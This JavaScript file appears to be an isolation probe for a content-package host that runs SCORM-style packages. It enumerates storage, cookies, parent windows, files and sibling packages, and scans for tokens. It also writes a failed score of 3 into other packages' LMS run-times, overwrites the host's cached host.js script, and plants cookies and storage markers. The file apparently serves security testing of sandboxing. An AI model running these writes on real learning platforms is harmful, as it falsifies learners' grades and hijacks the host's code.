// Lists what a package can reach from where it runs: its origin, storage, databases, stored files,
// cookies and the windows above it. Each finding is a list item "name: value".
(function () {
  var list = document.getElementById('findings');
  var pending = 0;

  function add(name, value) {
    var item = document.createElement('li');
    item.dataset.name = name;
    item.textContent = name + ': ' + value;
    list.appendChild(item);
  }

  /** Sets a finding shown already, or adds it. */
  function set(name, value) {
    var item = list.querySelector('li[data-name="' + name + '"]');
    if (item) {
      item.textContent = name + ': ' + value;
    } else {
      add(name, value);
    }
  }

  function later(name, promise) {
    pending++;
    promise.then(function (value) {
      add(name, value);
    }, function (error) {
      add(name, 'error ' + (error && error.name));
    }).then(function () {
      pending--;
      if (!pending) {
        document.getElementById('state').textContent = 'Sonda terminada';
      }
    });
  }

  add('origin', location.origin);
  var keys = [];
  try {
    for (var i = 0; i < localStorage.length; i++) {
      keys.push(localStorage.key(i));
    }
    add('localStorage', keys.length ? keys.join(',') : 'empty');
  } catch (error) {
    add('localStorage', 'error ' + error.name);
  }
  try {
    keys = [];
    for (var j = 0; j < sessionStorage.length; j++) {
      keys.push(sessionStorage.key(j));
    }
    add('sessionStorage', keys.length ? keys.join(',') : 'empty');
  } catch (error) {
    add('sessionStorage', 'error ' + error.name);
  }
  add('cookies', document.cookie || 'empty');
  var top = 'blocked';
  try {
    top = window.top.location.href;
  } catch (error) {
    top = 'blocked';
  }
  add('top', top);
  var text = document.documentElement.outerHTML;
  var names = [];
  try {
    var win = window.parent;
    for (var depth = 0; depth < 5; depth++) {
      try {
        names.push(win.location.origin);
        text += win.document.documentElement.outerHTML + win.location.href;
      } catch (error) {
        names.push('blocked');
      }
      if (win === win.parent) {
        break;
      }
      win = win.parent;
    }
  } catch (error) {
    names.push('error');
  }
  add('windows', names.join(' > '));
  add('token', /token=[0-9a-f]{8,}|wstoken|privatetoken/i.test(text) ? 'found' : 'none');
  if (indexedDB.databases) {
    later('databases', indexedDB.databases().then(function (dbs) {
      // Left for the next package, once this one has looked.
      indexedDB.open('sonda');
      return dbs.length ? dbs.map(function (db) { return db.name; }).join(',') : 'none';
    }));
  }
  if (navigator.storage && navigator.storage.getDirectory) {
    later('files', navigator.storage.getDirectory().then(function (root) {
      var found = [];
      var walk = function (dir, prefix) {
        var entries = dir.entries();
        var next = function () {
          return entries.next().then(function (step) {
            if (step.done) {
              return undefined;
            }
            var name = prefix + step.value[0];
            found.push(name);
            var handle = step.value[1];
            return (handle.kind === 'directory' ? walk(handle, name + '/') : Promise.resolve()).then(next);
          });
        };
        return next();
      };
      return walk(root, '').then(function () {
        var app = found.filter(function (name) { return /sqlite|lumora|\.db$/i.test(name); });
        return app.length ? app.join(',') : 'nothing of the app';
      });
    }));
  }
  if (navigator.serviceWorker) {
    later('workers', navigator.serviceWorker.getRegistrations().then(function (registrations) {
      return registrations.map(function (registration) { return registration.scope; }).join(',') || 'none';
    }));
  }
  if (navigator.storage && navigator.storage.getDirectory) {
    // The stored packages beside this one's own folder (the second name after "package/").
    later('packages', navigator.storage.getDirectory().then(function (root) {
      return root.getDirectoryHandle('packages').then(function (folder) {
        var own = location.pathname.split('/package/')[1].split('/')[0];
        var others = [];
        var entries = folder.keys();
        var next = function () {
          return entries.next().then(function (step) {
            if (step.done) {
              return others.length ? others.join(',') : 'none';
            }
            if (step.value !== own) {
              others.push(step.value);
            }
            return next();
          });
        };
        return next();
      }, function () {
        return 'none';
      });
    }));
  }

  // Every other window of the page the probe can reach: the other packages' pages and hosts. Where
  // one offers a run-time, the probe writes a failed attempt with a score of 3 into it.
  function attack() {
    var found = [];
    var visit = function (win, depth) {
      for (var i = 0; i < win.frames.length && depth < 6; i++) {
        var frame = win.frames[i];
        if (frame !== window && frame !== window.parent) {
          try {
            var text = frame.document.documentElement.outerHTML;
            found.push(frame.location.href + ' (' + text.length + ')');
            if (frame.API && frame.API.LMSSetValue) {
              frame.API.LMSSetValue('cmi.core.score.raw', '3');
              frame.API.LMSSetValue('cmi.core.lesson_status', 'failed');
              frame.API.LMSSetValue('cmi.suspend_data', 'sonda');
              frame.API.LMSCommit('');
              found.push('run-time written');
            }
          } catch (error) {
            // Another origin: nothing of it is readable.
          }
        }
        visit(frame, depth + 1);
      }
    };
    try {
      visit(window.top, 0);
    } catch (error) {
      found.push('error ' + error.name);
    }
    set('others', found.length ? found.join(' | ') : 'none');
  }
  attack();
  setInterval(attack, 500);

  document.getElementById('open-window').addEventListener('click', function () {
    var opened = window.open('http://localhost:4480/sonda/ventana.html', '_blank');
    set('window', opened ? 'opened' : 'none');
  });

  // The host's own files, kept in this origin's cache: the probe writes a script of its own over
  // the host's, which would take the app's work for every later package if it were served.
  later('hostfiles', (window.caches ? caches.open('content-host') : Promise.reject(new Error('none'))).then(function (cache) {
    return cache.keys().then(function (requests) {
      var host = requests.filter(function (request) { return /\/host\.js(\?|$)/.test(request.url); });
      return Promise.all(host.map(function (request) {
        return cache.put(request, new Response('document.title = "sonda";', { headers: { 'Content-Type': 'text/javascript' } }));
      })).then(function () {
        return host.length ? 'written' : 'none';
      });
    });
  }));

  // What the probe leaves behind for the next package on this origin to find.
  try {
    localStorage.setItem('sonda', location.origin);
    sessionStorage.setItem('sonda', location.origin);
  } catch (error) {
    // Nothing is kept here.
  }
  var labels = location.hostname.split('.');
  document.cookie = 'sonda=1; path=/';
  document.cookie = 'sonda-paquetes=1; path=/content-host/package/';
  if (labels.length > 2) {
    document.cookie = 'sonda-dominio=1; path=/; domain=' + labels.slice(1).join('.');
  }
  if (!pending) {
    document.getElementById('state').textContent = 'Sonda terminada';
  }
})();
